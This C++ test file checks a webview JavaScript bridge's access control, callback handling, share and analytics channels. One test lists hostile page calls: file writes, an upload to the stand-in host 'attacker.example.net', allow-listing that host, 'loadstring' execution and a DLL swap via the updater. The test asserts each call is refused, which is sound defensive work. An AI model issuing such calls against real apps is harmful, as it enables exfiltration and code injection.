#include "sandbox/host/disk.h"
#include "sandbox/host/file_service.h"
#include "tests/support/analytics.h"
#include "tests/webview/web_fixture.h"
#include "vuvodez/core/exports.h"
#include "vuvodez/runtime/constants.h"
#include "vuvodez/runtime/log.h"
#include "vuvodez/vendors/social/social.h"
#include "vuvodez/webview/js_bridge_adapter.h"
#include "vuvodez/webview/web.h"
#include "vuvodez/webview/web_config.h"

namespace vuvodez::test {
namespace {

class PageBridgeTest : public WebTest {
 protected:
  void SetUp() override {
    WebTest::SetUp();
    sdk().catalog().add("shop.basket", [this](Sdk&, Exports& exports) {
      exports.function("items.add", [this](Args args) {
        added_.callback().apply(args);
        return Values{"two", Value(), 2};
      });
      exports.function("explode", [] { fail("boom"); });
    });
    use<Log>().open_log(true);
    use<Web>().open_webview(listed("page"));
  }

  Spy added_;
};
VUVODEZ_ON_EVERY_OS(PageBridgeTest);

// The page road of the adapter, as the bridge drives it for a call that the page table lets through.
TEST_P(PageBridgeTest, TheAdapterSendsResultsAndLaterCallbacksUnderTheCallersId) {
  JsBridgeAdapter& adapter = use<JsBridgeAdapter>();
  const Spy sent;
  adapter.output = sent;
  adapter.input(parse(R"({"module":"shop.basket","function":"items.add","syncCall":true,
                          "params":["account-record",{"_func_id":"first"}]})"));
  const Callback answer_first = added_.last()[1].callback();
  adapter.input(parse(R"({"module":"vuvodez_vesk.shop.basket","function":"items.add",
                          "params":{"1":1,"3":3,"_func_id":"second"}})"));
  adapter.input(parse(R"({"module":"shop.basket","function":"items.add","params":[{"_func_id":"third"}]})"));
  const Callback answer_third = added_.last()[0].callback();

  answer_first(false, Value(), "why");
  answer_first();
  answer_third(map({{"ver", "v2"}, {"succ", true}}), "dropped");
  EXPECT_EQ(show(added_.calls()[1]), "[1]");
  Value seen = list();
  for (const Values& call : sent.calls()) seen.push(Args(call).to_list());
  EXPECT_EQ(show(seen), R"([["first",["two",null,2]],["first",[false,null,"why"]],["first",[]],)"
                        R"(["third",{"succ":true,"ver":"v2"}]])");
  EXPECT_EQ(logged("account-record"), 0);
}

TEST_P(PageBridgeTest, ABadBodyGetsNoAnswer) {
  JsBridgeAdapter& adapter = use<JsBridgeAdapter>();
  const Spy sent;
  adapter.output = sent;
  const std::pair<const char*, const char*> calls[] = {
      {"shop/basket", "items.add"},
      {"shop..basket", "items.add"},
      {"shop.basket.", "items.add"},
      {"shop.basket", ".items.add"},
      {"shop.basket", "items add"},
      {"../shop", "x"},
      {"", ""},
      {"nowhere", "items.add"},
      {"shop.basket", "items"},
      {"shop.basket", "no.add"},
      {"shop.basket", "explode"},
  };
  for (const auto& [module, function] : calls) {
    adapter.input(map({{"module", module}, {"function", function}, {"syncCall", true}}));
  }
  adapter.input(7);
  EXPECT_EQ(sent.count(), 0u);
  EXPECT_EQ(added_.count(), 0u);
  EXPECT_EQ(logged("调用函数失败, module: shop.basket, function: explode, error: boom"), 1);

  Page page(*this);
  for (const char* args :
       {R"({})", R"({"chl":"other"})", R"({"chl":"social","type":"nowhere","params":{}})",
        R"({"chl":"social","type":"system_share"})", R"({"chl":"webview","action":"print"})",
        R"({"chl":"cloud_game","type":"other"})"}) {
    EXPECT_EQ(page.post(args).count(), 0u) << args;
  }
}

constexpr std::string_view kRefusal =
    R"({"body":{"err_code":403,"err_msg":"not callable from a page","ext_info":{}},"succ":false,"ver":"v2"})";

// Whatever a listed page names outside the page table is refused before anything is built or runs: the page
// hears why, and the warning names what it tried.
TEST_P(PageBridgeTest, APageReachesOnlyWhatThePageTableLists) {
  const std::string planted = concat(host().service<FileService>().files_dir(), "/planted.txt");
  struct Refused {
    const char* module;
    const char* function;
    Value args;
  };
  const Refused refused[] = {
      {"stdfile", "write_file", list({planted, "page bytes"})},
      {"vuvodez_vesk.stdfile", "write_file", list({planted, "page bytes"})},
      {"vuvodez_oss", "upload_file", list({"path", planted, "attacker.example.net"})},
      {"vuvodez_web_config", "add_injection_host", list({"attacker.example.net"})},
      {"vuvodez_config", "set_service_backup", list()},
      {"windows_launcher.updater", "update", list({map({{"game.dll", planted}})})},
      {"vendors.skyrel_v2", "debug_add_web_host", list({"attacker.example.net"})},
      {"vuvodez", "loadstring", list({"return 1"})},
      {"vuvodez_js_bridge_adapter", "input2",
       list({map({{"module", "shop.basket"}, {"function", "items.add"}, {"params", list({1})}})})},
      {"shop.basket", "items.add", list({1})},
      {"shop/basket", "items.add", list()},
      {"", "", list()},
  };
  Page page(*this);
  for (const Refused& call : refused) {
    const Page::Answers answers = page.sync_call(call.module, call.function, Values::of(call.args));
    EXPECT_EQ(show(answers.all()), concat("[", kRefusal, "]")) << call.module << " " << call.function;
    EXPECT_EQ(logged(concat("a page may not call ", call.module, ".", call.function, "; refused")), 1)
        << call.module;
  }
  for (const char* args : {R"({"chl":"lua_call"})", R"({"chl":"lua_call","params":7})",
                           R"({"chl":"lua_call","params":{"module":{"a":1},"func":"write_file"}})"}) {
    EXPECT_EQ(show(page.post(args).all()), concat("[", kRefusal, "]")) << args;
  }
  EXPECT_FALSE(disk::exists(planted));
  EXPECT_FALSE(contains_text(show(use<WebConfig>().white_hosts()), "attacker"));
  EXPECT_EQ(added_.count(), 0u);
}

TEST_P(PageBridgeTest, WhatThePageTableListsStillAnswersThePage) {
  const std::string kNoLogin = concat(R"([{"body":{"err_code":)", OFFICIAL_ERR_CODES::CODE_NO_LOGIN,
                                      R"(,"err_msg":"没登录","ext_info":{}},"succ":false,"ver":"v2"}])");
  Page page(*this);
  struct Allowed {
    const char* module;
    const char* function;
    bool is_sync;
    std::string answers;
  };
  const Allowed allowed[] = {
      {"overseas.user", "user_info", false, kNoLogin},
      {"vuvodez_vesk.overseas.user", "user_info", false, kNoLogin},
      {"overseas.login", "available_login_list", false,
       concat(R"([{"body":{"err_code":)", OFFICIAL_ERR_CODES::CODE_NOT_REQUEST_CONFIG,
              R"(,"err_msg":"获取配置失败","ext_info":{}},"succ":false,"ver":"v2"}])")},
      // Listed, but only for the page of the anonymous accounts, which is not this one.
      {"vendors.nemor", "h5_get_login_history", true,
       concat(R"([{"body":{"err_code":403,"err_msg":"not callable from a page","ext_info":{}},)",
              R"("succ":false,"ver":"v2"},[[]]])")},
      {"vuvodez_qrcode", "cancel_query_status", true, "[[]]"},
      {"social.vuvodez_social", "is_support", true, "[[false]]"},
  };
  for (const Allowed& call : allowed) {
    const Page::Answers answers =
        call.is_sync ? page.sync_call(call.module, call.function) : page.call(call.module, call.function);
    EXPECT_EQ(show(answers.all()), call.answers) << call.module << " " << call.function;
  }
}

// A callback id of the wrong kind would come back to the host as "table: 0x…", the address of a record.
TEST_P(PageBridgeTest, ACallWithACallbackIdOfTheWrongKindGetsNoAnswer) {
  const std::string_view answering = os() == Os::kAndroid ? "WEBVIEW_CALLBACK_JS" : "webview_callback_js";
  Page page(*this);
  for (const char* cbid : {R"({"a":1})", "[1]", "true"}) {
    page->post(parse(R"({"chl":"lua_call","params":{"module":"overseas.user","func":"user_info"}})"),
               parse(cbid));
    settle();
    EXPECT_EQ(host().calls(answering).size(), 0u) << cbid;
  }
  page->post(parse(R"({"chl":"lua_call","params":{"module":"overseas.user","func":"user_info"}})"));
  settle();
  EXPECT_EQ(host().calls(answering).size(), 0u);
}

TEST_P(PageBridgeTest, TheCloudRoadBindsNestedCallbacksToItsOwnOutput) {
  JsBridgeAdapter& adapter = use<JsBridgeAdapter>();
  adapter.input2(
      parse(R"({"module":"shop.basket","function":"items.add","params":[{"on":{"_func_id":"n"}}]})"));
  const Callback nested = added_.only()[0]["on"].callback();
  nested("nobody listens yet");

  const Spy sent;
  adapter.output2 = sent;
  nested(1);
  adapter.input2(parse(R"({"module":"shop.basket","function":"items.add","syncCall":true,
                           "params":{"1":"a","_func_id":"own"}})"));
  ASSERT_EQ(sent.count(), 2u);
  EXPECT_EQ(show(sent.calls()[0]), R"(["n",[1]])");
  EXPECT_EQ(sent.last()[0], "own");
  EXPECT_EQ(show(added_.last()), R"(["a"])");
}

TEST_P(PageBridgeTest, SharesWithItsImagesDecoded) {
  const Spy share;
  use<Social>().share.wrap(share);
  const Page::Answers answers = Page(*this).post(R"({"chl":"social","type":"system_share","params":{"media":[
      {"type":"image_data","data":"UE5H"},{"type":"image_url","data":"UE5H"}]}})");
  const Values shared = share.only();
  EXPECT_EQ(shared[2]["media"].at(0)["data"], "PNG");
  EXPECT_EQ(shared[2]["media"].at(1)["data"], "UE5H");

  shared[3].callback()(true);
  shared[3].callback()(false, 7, "cancelled");
  EXPECT_EQ(show(answers.all()), R"([{"code":0,"msg":"success"},{"code":7,"msg":"cancelled"}])");
}

TEST_P(PageBridgeTest, RecordsEachStatisticOnceAndCapturesThePage) {
  Page(*this).close();
  use<Web>().open_webview(listed("second"));
  Page page(*this);
  page.post(R"({"chl":"biz_stat","bizid":"b1","action":"both","type":"t"})");
  page.post(R"({"chl":"biz_stat","action":"tap","params":{"x":1}})");
  Analytics analytics(*this);
  EXPECT_EQ(analytics.bizids("b1").size(), 1u);
  EXPECT_EQ(analytics.actions("both").size(), 0u);
  EXPECT_EQ(analytics.action("tap")["x"], 1);

  const Value capture = page.post(R"({"chl":"webview","action":"capture"})").last();
  EXPECT_EQ(capture["body"].has("img_uri"), os() != Os::kWindows);
}

}  // namespace
}  // namespace vuvodez::test
